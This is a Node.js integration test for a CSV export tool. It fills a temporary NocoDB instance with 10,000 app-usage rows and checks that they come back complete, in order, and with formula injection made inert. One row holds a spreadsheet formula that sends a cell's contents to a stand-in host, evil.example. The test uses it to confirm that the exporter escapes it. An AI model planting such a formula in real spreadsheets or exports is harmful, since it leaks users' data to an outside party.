#!/usr/bin/env node
// @ts-check
// The event export against a real NocoDB: 10,000 study rows (one of them holding a spreadsheet
// formula) go into a fresh NocoDB, and tools/export-events.mjs must bring every one of them back,
// in order, with the formula made inert. Prints rows per second. Run by tools/nocodb-integration.mjs;
// NocoDB listens on GATEWAY_IT_PORT_BASE + 3 (5183).
import assert from 'node:assert/strict';
import { spawnSync } from 'node:child_process';
import { mkdirSync, readFileSync, rmSync } from 'node:fs';
import { dirname, join, resolve } from 'node:path';
import { fileURLToPath } from 'node:url';
import { provisionStudyTable, startNocoDB } from './nocodb.mjs';

/**
 * Starts NocoDB on an empty folder, fills its study table through the records API, runs the export
 * tool as a separate process and compares the CSV with what went in. The rows array is the
 * reference throughout: rows[i] must come back with Id i + 1. That holds only while the table is
 * fresh and the inserts run in order.
 */
const root = resolve(dirname(fileURLToPath(import.meta.url)), '..');
const work = join(root, '.gateway-it/export');
/**
 * An unset, non-numeric or zero base falls back to 5180.
 */
const port = (Number(process.env.GATEWAY_IT_PORT_BASE ?? 5180) || 5180) + 3;
const ROWS = 10_000;
const FORMULA = '=HYPERLINK("http://evil.example/?leak="&A1,"Mehr erfahren")';

rmSync(work, { recursive: true, force: true });
mkdirSync(work, { recursive: true });
const nocodb = await startNocoDB({
  port,
  dataDir: join(work, 'nocodb'),
  logFile: join(work, 'nocodb.log'),
});
try {
  const { token } = await provisionStudyTable(nocodb.url);
  const headers = { 'xc-token': token, 'content-type': 'application/json' };
  const get = async (path) => (await fetch(`${nocodb.url}${path}`, { headers })).json();
  const baseId = (await get('/api/v2/meta/bases')).list.find((b) => b.title === 'veltami').id;
  const tableId = (await get(`/api/v2/meta/bases/${baseId}/tables`)).list.find(
    (t) => t.title === 'study2025',
  ).id;

  // Months count from 0, so this is 18 February 2025, 06:00 UTC. At 37 s a row the timestamps only
  // rise, so the tool's sort by moment must give the insertion order.
  const start = Date.UTC(2025, 1, 18, 6);
  const rows = Array.from({ length: ROWS }, (_, i) => ({
    userId: ['AB-x1y2z', 'CD-q9w8e', 'KA-00017'][i % 3],
    timestamp: new Date(start + i * 37_000).toISOString(),
    event: 'VIEW',
    detail: 'path',
    location:
      i === 4321 ? FORMULA : `/tabs/${['education', 'goals', 'treasure', 'profile'][i % 4]}`,
    device: 'Google Pixel 7',
    appVersion: '1.0 (1)',
    osVersion: 'android 14',
  }));
  const filled = Date.now();
  // Sends 100 requests of 100 rows, each awaited before the next, so the Ids follow the array.
  for (let i = 0; i < rows.length; i += 100) {
    const response = await fetch(`${nocodb.url}/api/v2/tables/${tableId}/records`, {
      method: 'POST',
      headers,
      body: JSON.stringify(rows.slice(i, i + 100)),
    });
    assert.equal(response.status, 200, await response.text());
  }
  console.log(
    `export test: ${ROWS} rows put into NocoDB in ${((Date.now() - filled) / 1000).toFixed(1)} s`,
  );

  const out = join(work, 'events.csv');
  const began = Date.now();
  // The child gets just these variables, so a NOCODB_BASE or NOCODB_TABLE in the caller's shell
  // cannot redirect it and the tool's defaults apply.
  const run = spawnSync(process.execPath, [join(root, 'tools/export-events.mjs'), '--out', out], {
    env: { PATH: process.env.PATH, NOCODB_URL: nocodb.url, NOCODB_TOKEN: token },
    encoding: 'utf8',
  });
  const seconds = (Date.now() - began) / 1000;
  assert.equal(run.status, 0, run.stderr);

  const text = readFileSync(out, 'utf8');
  assert.ok(text.startsWith('\ufeffId,userId,timestamp,'), 'CSV with a byte-order mark');
  // Decoding as utf8 keeps the byte-order mark, so it is cut here. The final CRLF leaves an empty
  // last piece, which pop removes before the lines are counted.
  const lines = text.slice(1).split('\r\n');
  assert.equal(lines.pop(), '', 'the file ends with CRLF');
  assert.equal(lines.length, ROWS + 1, 'every row and the header');
  lines.slice(1).forEach((line, i) => {
    const expected = rows[i];
    // Rows without commas or quotes: plain fields, the Id first.
    if (i === 4321) return;
    const fields = line.split(',');
    assert.equal(fields[0], String(i + 1), `row ${i + 1} in order`);
    assert.equal(fields[2], expected.timestamp);
    assert.equal(fields[5], expected.location);
  });
  // The header is lines[0], so rows[4321] with Id 4322 sits at lines[4322]. The tool puts an
  // apostrophe before the =, then quotes the field for its comma and quotes, doubling each inner
  // quote. The empty field after it is a member the rows leave unset.
  assert.equal(
    lines[4322],
    `4322,${rows[4321].userId},${rows[4321].timestamp},VIEW,path,"'=HYPERLINK(""http://evil.example/?leak=""&A1,""Mehr erfahren"")",,Google Pixel 7,1.0 (1),android 14`,
  );
  const rate = Math.round(ROWS / seconds);
  console.log(
    `export test: ${ROWS} rows exported complete and in order in ${seconds.toFixed(1)} s (${rate} rows/s, the tool's start included); the formula row is inert`,
  );
  console.log(`export test: the tool said: ${run.stderr.trim()}`);
} finally {
  await nocodb.stop();
}
